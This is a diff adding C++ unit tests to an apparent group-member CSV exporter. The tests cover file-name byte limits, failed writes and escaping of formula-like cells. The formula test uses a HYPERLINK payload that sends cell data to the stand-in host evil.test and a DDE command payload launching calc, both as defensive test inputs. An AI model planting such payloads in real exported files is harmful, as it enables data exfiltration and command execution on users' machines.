@@ -11,6 +11,8 @@
 #include "export_cmd/export_cmd.hpp"
 #include "friends/members_file.hpp"
 #include "runtime/time.hpp"
+#include "support/files.hpp"
+#include "support/temp_dir.hpp"
 
 namespace {
 
@@ -125,6 +127,73 @@ TEST(MembersCsv, WrittenFileReadsBackThroughTheImport) {
   auto bad = export_cmd::write_members_csv(dir, "x", "g", rows);
   ASSERT_FALSE(bad.has_value());
   EXPECT_FALSE(bad.error().empty());
+  std::filesystem::remove_all(dir);
+}
+
+TEST(Names, FourByteLettersFitTheFileSystemsLimit) {
+  const auto t = runtime::unix_from_civil(2025, 3, 7, 9, 5, 0, runtime::kVnOffsetSecs);
+  const std::string letter = "\xF0\x9D\x90\x80"; // U+1D400, a letter of four bytes
+  std::string name;
+  for (int i = 0; i < 60; ++i) name += letter;
+  ASSERT_EQ(export_cmd::safe_file_part(name), name); // 60 characters, 240 bytes
+  const std::string file = export_cmd::members_file_name("/o", name, t).filename().string();
+  EXPECT_LE(file.size(), 255u);
+  // as many whole letters as fit beside "members_", "_{stamp}" and ".csv"
+  std::string kept;
+  for (int i = 0; i < 56; ++i) kept += letter;
+  EXPECT_EQ(file, "members_" + kept + "_2025-03-07_0905.csv");
+  EXPECT_EQ(export_cmd::fitted_part("ab" + letter, 251), "ab"); // never half a letter
+}
+
+TEST(MembersCsv, AFailedWriteKeepsTheEarlierFileAndLeavesNoTemporaryFile) {
+  const auto dir = support::fresh_dir("members-cap");
+  const auto path = dir / "members_Nhóm_2025-03-07_0905.csv";
+  std::vector<GroupMember> rows;
+  for (int i = 0; i < 2000; ++i)
+    rows.push_back(member(std::to_string(100000000 + i), "Thành viên " + std::to_string(i), "member", false, false,
+                          "https://s120-ava-talk.zadn.vn/a/b/c/" + std::to_string(i) + ".jpg"));
+  ASSERT_TRUE(export_cmd::write_members_csv(path, "Nhóm", "g1", {rows.begin(), rows.begin() + 100}));
+  const std::string earlier = support::read_file(path);
+  {
+    support::FileSizeCap cap(20480);
+    auto r = export_cmd::write_members_csv(path, "Nhóm", "g1", rows);
+    ASSERT_FALSE(r);
+    EXPECT_EQ(r.error(), "File too large");
+  }
+  EXPECT_EQ(support::read_file(path), earlier);
+  EXPECT_EQ(support::entries(dir), (std::vector<std::string>{path.filename().string()}));
+  std::filesystem::remove_all(dir);
+}
+
+TEST(MembersCsv, FormulaLikeCellsStayTextAndReadBackUnchanged) {
+  const std::vector<std::string> names = {
+      "=HYPERLINK(\"http://evil.test/?\"&A1,\"Bấm\")", "+84 912 345 678", "-Lan-", "@Lan", "'=1+1", "'Lan", "Lan=1",
+  };
+  std::vector<GroupMember> rows;
+  for (std::size_t i = 0; i < names.size(); ++i)
+    rows.push_back(member(std::to_string(300000000 + i), names[i], "member", false, i % 2 == 0));
+  const std::string csv = export_cmd::members_csv("=cmd|' /C calc'!A0", "@g1", rows);
+  // no cell of the file starts a formula
+  EXPECT_NE(csv.find("\r\n1,\"'=HYPERLINK(\"\"http://evil.test/?\"\"&A1,\"\"Bấm\"\")\",300000000,"), std::string::npos)
+      << csv;
+  EXPECT_NE(csv.find(",'=cmd|' /C calc'!A0,'@g1,"), std::string::npos) << csv;
+  EXPECT_NE(csv.find("\r\n3,'-Lan-,"), std::string::npos) << csv;
+  EXPECT_NE(csv.find("\r\n5,''=1+1,"), std::string::npos) << csv;
+  EXPECT_NE(csv.find("\r\n6,'Lan,"), std::string::npos) << csv;
+
+  const auto dir = support::fresh_dir("members-formula");
+  const auto path = dir / "m.csv";
+  ASSERT_TRUE(export_cmd::write_members_csv(path, "=cmd|' /C calc'!A0", "@g1", rows));
+  auto read = friends::read_members_csv(path.string());
+  ASSERT_TRUE(read.has_value()) << read.error();
+  EXPECT_EQ(read->group_name, "=cmd|' /C calc'!A0");
+  EXPECT_EQ(read->group_id, "@g1");
+  ASSERT_EQ(read->rows.size(), names.size());
+  for (std::size_t i = 0; i < names.size(); ++i) {
+    EXPECT_EQ(read->rows[i].name, names[i]);
+    EXPECT_EQ(read->rows[i].uid, std::to_string(300000000 + i));
+    EXPECT_EQ(read->rows[i].is_friend, i % 2 == 0);
+  }
   std::filesystem::remove_all(dir);
 }
 
